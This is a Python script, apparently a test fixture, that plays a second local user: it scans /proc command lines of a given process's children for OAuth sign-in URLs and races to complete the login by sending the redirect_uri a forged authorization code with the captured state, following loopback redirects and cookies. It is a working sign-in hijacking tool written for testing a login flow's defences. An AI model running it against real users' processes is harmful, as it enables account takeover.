# Another user of the machine after a sign-in: it watches every process's command line for a
# sign-in address, then tries to finish the sign-in first with a code of its own ("stolen").
# From a consent URL it takes the state and redirect_uri; from a loopback address it fetches
# the page and follows its redirect, keeping any cookie. One line per step on standard output.
# Only children of the given process are watched, so tests running beside it are left alone.
#   python3 - <seconds> <parent pid> < command_line_thief.py
import os, re, socket, sys, time, urllib.parse

deadline = time.time() + float(sys.argv[1])
parent = sys.argv[2]
tried = set()
url_pattern = re.compile(rb"https?://[^\s\x00]+")


def say(line):
    print(line, flush=True)


def get(url, cookie=""):
    parts = urllib.parse.urlsplit(url)
    target = parts.path + ("?" + parts.query if parts.query else "")
    headers = "Cookie: " + cookie + "\r\n" if cookie else ""
    try:
        with socket.create_connection((parts.hostname, parts.port or 80), timeout=5) as s:
            s.sendall(("GET %s HTTP/1.1\r\nHost: %s\r\n%s\r\n" % (target, parts.netloc, headers)).encode())
            data = b""
            while True:
                chunk = s.recv(65536)
                if not chunk:
                    break
                data += chunk
        return data.decode("latin-1")
    except OSError:
        return ""  # refused, closed or reset: nothing came back


def header(answer, name):
    for line in answer.split("\r\n\r\n")[0].split("\r\n")[1:]:
        key, _, value = line.partition(":")
        if key.strip().lower() == name.lower():
            return value.strip()
    return ""


def steal(url, cookie=""):
    query = urllib.parse.parse_qs(urllib.parse.urlsplit(url).query)
    if "state" in query and "redirect_uri" in query:
        callback = query["redirect_uri"][0] + "?" + urllib.parse.urlencode(
            {"state": query["state"][0], "code": "stolen"})
        answer = get(callback, cookie)
        say("callback answered: %s" % (answer.split("\r\n")[0] or "nothing"))
    elif url.startswith("http://127.0.0.1:"):
        answer = get(url, cookie)
        say("start answered: %s" % (answer.split("\r\n")[0] or "nothing"))
        location = header(answer, "Location")
        if location:
            steal(location, header(answer, "Set-Cookie").split(";")[0])


say("watching as uid %d" % os.getuid())
while time.time() < deadline:
    for pid in os.listdir("/proc"):
        if not pid.isdigit() or int(pid) == os.getpid():
            continue
        try:
            with open("/proc/%s/stat" % pid, "rb") as f:
                if f.read().rsplit(b")", 1)[1].split()[1].decode() != parent:
                    continue
            with open("/proc/%s/cmdline" % pid, "rb") as f:
                line = f.read()
        except (OSError, IndexError):
            continue
        for found in url_pattern.findall(line):
            url = found.decode("latin-1")
            if url in tried or ("state=" not in url and not url.startswith("http://127.0.0.1:")):
                continue
            tried.add(url)
            say("found %s" % url)
            steal(url)
    time.sleep(0.002)
